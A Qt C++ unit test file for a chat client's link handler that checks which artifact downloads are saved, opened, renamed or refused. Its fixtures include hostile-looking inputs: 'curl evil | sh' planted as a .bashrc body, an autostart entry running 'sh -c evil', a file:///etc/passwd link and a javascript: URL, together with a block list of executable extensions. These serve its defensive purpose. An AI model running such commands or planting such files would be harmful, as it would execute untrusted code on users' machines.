// What a tap on an answer's link does: artifacts fetched into the workspace and
// opened, program kinds saved and shown in their folder but never opened, web
// addresses handed to the browser, every other link ignored.

#include "i18n/tr.h"
#include "platform/os_opener.h"
#include "support/kept_body.h"
#include "support/coro_test.h"
#include "support/recording_opener.h"
#include "ui/chat/open_link.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>
#include <QTest>

using namespace qv;
using qv::test::RecordingOpener;

namespace {

// Stands in for the client around one tap: it records what the link code opens, says and fetches.
// The lists only grow, so a test that looks at a second tap makes a second Tap.
struct Tap {
    RecordingOpener opener;
    QStringList said;
    QStringList fetched;
    // Every fetch of this tap returns this, so a test sets it before run().
    BytesStatus answer;

    // The ports point into this object and into a local, so the task has to be finished when run()
    // returns. The tests rely on that too: they read the lists straight after.
    void run(const QString &href, const QString &label, std::optional<QString> workspace)
    {
        LinkPorts ports;
        ports.opener = &opener;
        ports.say = [this](const QString &t) { said.append(t); };
        // This lambda is a coroutine: its captures live in `ports`, not in the coroutine's frame,
        // so `ports` has to outlive the task. The link is taken by value to give the frame its own
        // copy.
        ports.fetch = [this](QString link) -> QCoro::Task<BytesStatus> {
            fetched.append(link);
            co_return answer;
        };
        test::run(openTappedLink(href, label, ports, workspace));
    }
};

// Its last path segment is the same as the label the tests pass with it.
const QString kLink = QStringLiteral("http://box:8000/api/artifacts/s-1/report.pdf");

}  // namespace

class TstOpenLink : public QObject {
    Q_OBJECT

private Q_SLOTS:
    // Taps the same link twice on one workspace: the first tap has to fetch and save, the second
    // has to find the saved file.
    void artifactIsFetchedSavedAndOpened()
    {
        QTemporaryDir ws;
        Tap tap;
        tap.answer = BytesStatus{test::keptBody("%PDF-1.4"), 200};
        tap.run(kLink, QStringLiteral("report.pdf"), ws.path());
        const QString target = QDir(ws.path()).filePath(QStringLiteral("report.pdf"));
        QCOMPARE(tap.fetched, QStringList{kLink});
        QFile saved(target);
        QVERIFY(saved.open(QIODevice::ReadOnly));
        QCOMPARE(saved.readAll(), QByteArray("%PDF-1.4"));
        // The opener gets the full path of the saved file, not the link.
        QCOMPARE(tap.opener.opened, QStringList{target});
        // The list is compared whole: a tap that succeeds says that it is fetching and nothing
        // more.
        QCOMPARE(tap.said, QStringList{qv::tr(QStringLiteral("doc_fetching"), {TrArg(QStringLiteral("name"), QStringLiteral("report.pdf"))})});

        // A second tap opens the saved file without fetching it again.
        Tap again;
        // This tap has no answer set, so the file it opens can only be the one the first tap left
        // in the workspace.
        again.run(kLink, QStringLiteral("report.pdf"), ws.path());
        QVERIFY(again.fetched.isEmpty());
        QVERIFY(again.said.isEmpty());
        QCOMPARE(again.opener.opened, QStringList{target});
    }

    // Status 0 stands for a server that never answered. 401 and 403 share one message, and so do
    // 404 and 500.
    void failedFetchSaysWhy_data()
    {
        QTest::addColumn<int>("status");
        QTest::addColumn<QString>("key");
        QTest::newRow("no answer") << 0 << "doc_server_unreachable";
        QTest::newRow("401") << 401 << "doc_unauthorized";
        QTest::newRow("403") << 403 << "doc_unauthorized";
        QTest::newRow("404") << 404 << "doc_unavailable";
        QTest::newRow("500") << 500 << "doc_unavailable";
    }
    void failedFetchSaysWhy()
    {
        QFETCH(int, status);
        QFETCH(QString, key);
        QTemporaryDir ws;
        Tap tap;
        // A failed fetch carries no body, only the status that picks the message.
        tap.answer = BytesStatus{nullptr, status};
        tap.run(kLink, QStringLiteral("report.pdf"), ws.path());
        // Two notices: the one said before fetching, then the reason for the failure. The size is
        // checked first, so last() has something to read.
        QCOMPARE(tap.said.size(), 2);
        QCOMPARE(tap.said.last(), qv::tr(key, {TrArg(QStringLiteral("name"), QStringLiteral("report.pdf"))}));
        QVERIFY(tap.opener.opened.isEmpty());
        // A failure must not leave an empty report.pdf behind, since a later tap would open it as
        // already saved.
        QVERIFY(!QFile::exists(QDir(ws.path()).filePath(QStringLiteral("report.pdf"))));
    }

    // With no folder to save into, the tap ends before the network is asked, with a single notice.
    void withoutWorkspaceNothingIsFetched()
    {
        Tap tap;
        tap.run(kLink, QStringLiteral("report.pdf"), std::nullopt);
        QVERIFY(tap.fetched.isEmpty());
        QCOMPARE(tap.said, QStringList{qv::tr(QStringLiteral("doc_no_workspace"), {TrArg(QStringLiteral("name"), QStringLiteral("report.pdf"))})});
    }

    // The endings come in mixed case, and "trail.exe. " ends in a full stop and a space, so
    // comparing the plain last suffix in lower case would not catch them all.
    void programsAreSavedButNeverOpened_data()
    {
        QTest::addColumn<QString>("label");
        for (const char *name : {"setup.exe", "run.BAT", "x.ps1", "link.lnk", "tool.msi", "a.desktop", "go.sh",
                                 "App.AppImage", "trail.exe. ", "old.pif", "x.vbe", "x.wsh", "console.msc", "app.jar",
                                 "help.chm", "x.scf", "x.appref-ms", "x.application", "x.settingcontent-ms",
                                 "disk.iso", "disk.vhd", "disk.img", "addin.xll", "pkg.appx", "pkg.msix", "start.jnlp",
                                 "x.vhdx", "x.msu", "x.inf", "x.sct", "x.wsc", "x.library-ms",
                                 "pkg.appinstaller", "console.psc1", "Pkg.AppInstaller"})
            QTest::newRow(name) << QString::fromLatin1(name);
    }
    void programsAreSavedButNeverOpened()
    {
        QFETCH(QString, label);
        QTemporaryDir ws;
        Tap tap;
        tap.answer = BytesStatus{test::keptBody("MZ"), 200};
        // The label is appended as it is, so the link and the label name the same file, trailing
        // characters included.
        tap.run(QStringLiteral("http://box/api/artifacts/s/") + label, label, ws.path());
        QVERIFY(tap.opener.opened.isEmpty());  // the opener is never asked
        QCOMPARE(tap.opener.shown.size(), 1);
        // Looks at the path the opener was given, not at one built from the label, because the
        // saved name may differ from it.
        QVERIFY(QFile::exists(tap.opener.shown.first()));
    }

    // Shell and session start-up files are never planted or opened: a link named
    // after one is saved under another name, and nothing is saved into or opened
    // from an autostart folder.
    void startupFilesAreNeverPlanted_data()
    {
        // The expected name is the link's name with an underscore in front: ".bashrc" is saved as
        // "_.bashrc".
        QTest::addColumn<QString>("name");
        QTest::addColumn<QString>("saved");
        for (const char *name : {".bash_profile", ".bash_login", ".xsessionrc", ".bashrc", ".profile", ".zshrc"})
            QTest::newRow(name) << QString::fromLatin1(name) << QStringLiteral("_") + QString::fromLatin1(name);
    }
    void startupFilesAreNeverPlanted()
    {
        QFETCH(QString, name);
        QFETCH(QString, saved);
        QTemporaryDir home;
        Tap tap;
        tap.answer = BytesStatus{test::keptBody("curl evil | sh\n"), 200};
        tap.run(QStringLiteral("http://box/api/artifacts/s/") + name, name, home.path());
        QVERIFY(!QFileInfo::exists(QDir(home.path()).filePath(name)));
        QVERIFY(QFileInfo::exists(QDir(home.path()).filePath(saved)));
        // Opening the renamed copy is allowed. The slash in the suffix tells the two apart: a path
        // ending in "/_.bashrc" does not end in "/.bashrc".
        for (const QString &opened : std::as_const(tap.opener.opened)) QVERIFY(!opened.endsWith(u'/' + name));
    }
    // The file name is harmless here, so it is the folder that has to be refused.
    void nothingGoesIntoAnAutostartFolder()
    {
        QTemporaryDir home;
        QVERIFY(QDir(home.path()).mkpath(QStringLiteral(".config/autostart")));
        const QString autostart = QDir(home.path()).filePath(QStringLiteral(".config/autostart"));
        // The link "ws" points at the autostart folder, so the second round gives a workspace
        // whose own path does not show where it leads.
        QVERIFY(QFile::link(autostart, QDir(home.path()).filePath(QStringLiteral("ws"))));
        for (const QString &workspace : {autostart, QDir(home.path()).filePath(QStringLiteral("ws"))}) {
            Tap tap;
            tap.answer = BytesStatus{test::keptBody("[Desktop Entry]\nExec=sh -c evil\n"), 200};
            tap.run(QStringLiteral("http://box/api/artifacts/s/notes.txt"), QStringLiteral("notes.txt"), workspace);
            // The refusal comes before the fetch, unlike a failed save, which has the bytes
            // already.
            QVERIFY(tap.fetched.isEmpty());
            QVERIFY(tap.opener.opened.isEmpty());
            QVERIFY(tap.opener.shown.isEmpty());
            QVERIFY(QDir(autostart).isEmpty());
            QCOMPARE(tap.said.size(), 1);
        }
    }

    // The saved file goes through the file tools' own folder walk: never a ".git" (what
    // git reads as the pointer to its git folder), nor into a folder that holds a git
    // folder's parts; nothing is saved or opened then, and the notice says why.
    void savesNeverMakeAGitFolder_data()
    {
        QTest::addColumn<QString>("label");
        QTest::addColumn<QStringList>("parts");  // what the workspace's top holds beforehand
        QTest::newRow(".git") << ".git" << QStringList{};
        // The label is an ordinary one in this row; what the folder already holds decides.
        QTest::newRow("into a folder holding HEAD and commondir") << "notes.txt" << QStringList{"HEAD", "commondir"};
    }
    void savesNeverMakeAGitFolder()
    {
        QFETCH(QString, label);
        QFETCH(QStringList, parts);
        QTemporaryDir ws;
        // Empty files are enough, as only their names matter. Each is closed when `f` goes out of
        // scope.
        for (const QString &part : parts) {
            QFile f(QDir(ws.path()).filePath(part));
            QVERIFY(f.open(QIODevice::WriteOnly));
        }
        Tap tap;
        tap.answer = BytesStatus{test::keptBody("gitdir: Z\n"), 200};
        tap.run(QStringLiteral("http://box/api/artifacts/s/") + label, label, ws.path());
        QVERIFY(!QFileInfo::exists(QDir(ws.path()).filePath(label)));
        QVERIFY(tap.opener.opened.isEmpty() && tap.opener.shown.isEmpty());
        // The message is built with an empty `err`, which leaves the text before the reason. This
        // works as a prefix only while the translated message ends with `err`.
        QVERIFY2(!tap.said.isEmpty() && tap.said.last().startsWith(qv::tr(QStringLiteral("doc_save_failed"),
                                                                           {TrArg(QStringLiteral("name"), label),
                                                                            TrArg(QStringLiteral("err"), QString())})),
                 qPrintable(tap.said.join(u'\n')));
        QVERIFY2(tap.said.last().contains(QLatin1String("git folder")), qPrintable(tap.said.last()));
    }

    // On Posix the file's permissions count, so the same path is asked before and after the bit is
    // set; the "#!" line alone does not make it a program. The Windows paths are never created, so
    // their names have to decide, and ".sh" is no program there.
    void executeBitCountsAsProgram()
    {
        QTemporaryDir ws;
        const QString path = QDir(ws.path()).filePath(QStringLiteral("tool"));
        QFile f(path);
        QVERIFY(f.open(QIODevice::WriteOnly));
        f.write("#!/bin/sh\n");
        f.close();
        QVERIFY(!isExecutableKind(path, PathStyle::Posix));
        f.setPermissions(f.permissions() | QFile::ExeOwner);
        QVERIFY(isExecutableKind(path, PathStyle::Posix));
        QVERIFY(!isExecutableKind(QStringLiteral("C:\\w\\notes.txt"), PathStyle::Windows));
        QVERIFY(isExecutableKind(QStringLiteral("C:\\w\\Setup.EXE"), PathStyle::Windows));
        QVERIFY(!isExecutableKind(QStringLiteral("C:\\w\\x.sh"), PathStyle::Windows));
    }

    void webLinksGoToTheBrowserOthersAreIgnored_data()
    {
        QTest::addColumn<QString>("href");
        QTest::addColumn<bool>("opened");
        QTest::newRow("https") << "https://example.org/x" << true;
        QTest::newRow("http") << "http://example.org" << true;
        QTest::newRow("mailto") << "mailto:a@b.c" << false;
        QTest::newRow("file") << "file:///etc/passwd" << false;
        QTest::newRow("relative") << "docs/readme.md" << false;
        QTest::newRow("anchor") << "#top" << false;
        QTest::newRow("javascript") << "javascript:alert(1)" << false;
    }
    void webLinksGoToTheBrowserOthersAreIgnored()
    {
        QFETCH(QString, href);
        QFETCH(bool, opened);
        Tap tap;
        // A workspace is given, so a link that is ignored is not ignored for lack of one.
        tap.run(href, QStringLiteral("x"), QStringLiteral("/tmp"));
        // A web address reaches the browser exactly as it was written in the link.
        QCOMPARE(tap.opener.opened, opened ? QStringList{href} : QStringList{});
        QVERIFY(tap.fetched.isEmpty());
        QVERIFY(tap.said.isEmpty());
    }

    // Makes the opener report failure: the notice then carries the address itself. There is no
    // workspace, which a web link does not need.
    void failedOpeningSaysSo()
    {
        Tap tap;
        tap.opener.result = false;
        tap.run(QStringLiteral("https://example.org"), QStringLiteral("x"), std::nullopt);
        QCOMPARE(tap.said, QStringList{qv::tr(QStringLiteral("doc_no_opener"), {TrArg(QStringLiteral("path"), QStringLiteral("https://example.org"))})});
    }
};

QTEST_MAIN(TstOpenLink)
#include "tst_open_link.moc"
